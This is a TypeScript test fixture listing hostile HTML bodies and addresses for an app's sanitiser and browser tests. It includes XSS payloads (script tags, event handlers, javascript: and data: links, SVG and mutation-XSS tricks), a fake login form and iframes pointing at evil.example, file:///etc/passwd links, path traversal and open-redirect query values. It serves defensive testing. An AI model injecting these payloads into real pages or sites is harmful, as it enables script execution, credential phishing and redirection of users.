// Hostile input: HTML bodies and addresses that would run code, leave the app or open another
// site if they were handled carelessly. Shared by the sanitiser's unit test and the browser sweep.
// Every payload that would run code sets `window.__pwned` or calls alert/prompt/confirm, so a
// trap set before the app starts sees it.

/** [what it tries, the HTML]. */
export const hostileHtml: Array<[string, string]> = [
  ['a script element', '<p>新闻</p><script>window.__pwned = 1</script>'],
  ['an event attribute', '<img src="/a.png" onerror="window.__pwned = 1"><p onclick="window.__pwned = 1">点</p>'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">点我</a>'],
  ['an entity-encoded javascript: link', '<a href="jav&#x61;script:alert(1)">点我</a>'],
  ['a javascript: link with spaces and tabs', '<a href=" &#09;java\tscript:alert(1)">点我</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
  ['a data: picture of HTML', '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
  ['SVG with a script', '<svg><script>alert(1)</script><circle onload="alert(1)"/></svg>'],
  ['SVG with a link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['SVG as a picture with a load handler', '<svg onload="window.__pwned=1"><animate onbegin="alert(1)" attributeName="x"/></svg>'],
  ['an iframe', '<iframe src="https://evil.example"></iframe>'],
  ['an iframe of inline HTML', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['a form', '<form action="https://evil.example"><input name="psd"><button>登录</button></form>'],
  ['a button that submits elsewhere', '<button formaction="javascript:alert(1)">提交</button>'],
  ['a style element', '<style>body{display:none}</style><p>x</p>'],
  ['a full-screen overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">假登录</div>'],
  ['a script in CSS', '<p style="background:url(javascript:alert(1));color:red">x</p>'],
  ['a picture from a script address', '<img src="javascript:alert(1)">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a link that opens a new window', '<a href="https://evil.example/a" target="_blank">原文</a>'],
  ['a protocol-relative link', '<a href="//evil.example/pages/index/index">站外</a>'],
  ['a link to a page of the app', '<a href="#/pages/login/index?back=javascript:alert(1)">重新登录</a>'],
  ['a link to a file', '<a href="file:///etc/passwd">文件</a>'],
  ['a details toggle handler', '<details open ontoggle="window.__pwned=1"><summary>展开</summary></details>'],
  ['a broken tag that hides a handler', '<img src=x onerror=alert(1)//<p>x</p>'],
  ['a mutation-XSS noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['a template with a script', '<template><script>alert(1)</script></template><p>模板</p>'],
];

/** [what it tries, the address]. */
export const hostileAddresses: Array<[string, string]> = [
  ['javascript:', 'javascript:window.__pwned=1'],
  ['javascript: in mixed case with spaces', '  JaVaScRiPt:alert(1)'],
  ['data: HTML', 'data:text/html,<script>alert(1)</script>'],
  ['file:', 'file:///etc/passwd'],
  ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
  ['vbscript:', 'vbscript:msgbox(1)'],
  ['a protocol-relative host', '//evil.example/pages/index/index'],
  ['a backslash host', '\\\\evil.example\\pages'],
  ['another site', 'https://evil.example'],
  ['another site over http', 'http://evil.example/pages/my/my'],
  ['an unknown page', '/pages/evil/index'],
  ['an unknown page reached by climbing', '../../../../evil/index'],
  ['a page address climbing out', '/pages/index/../../../evil'],
  ['a registered page with a hash', '/pages/public/index#/pages/evil/index'],
  ['the web page viewer with javascript:', '/pages/webview/webview?src=javascript:alert(1)'],
  ['the web page viewer with data:', `/pages/webview/webview?src=${encodeURIComponent('data:text/html,<script>alert(1)</script>')}`],
  ['the login page with a javascript: back', `/pages/login/index?back=${encodeURIComponent('javascript:alert(1)')}`],
  ['the home page with a webview redirect to javascript:', `/pages/index/index?redirectTo=${encodeURIComponent('{"type":"webview","url":"javascript:alert(1)"}')}`],
  ['a news page with markup as its id', `/pages/information/info?id=${encodeURIComponent('"><img src=x onerror=alert(1)>')}`],
  ['a news page with a broken encoding', '/pages/information/info?id=%E0%A4%A'],
];
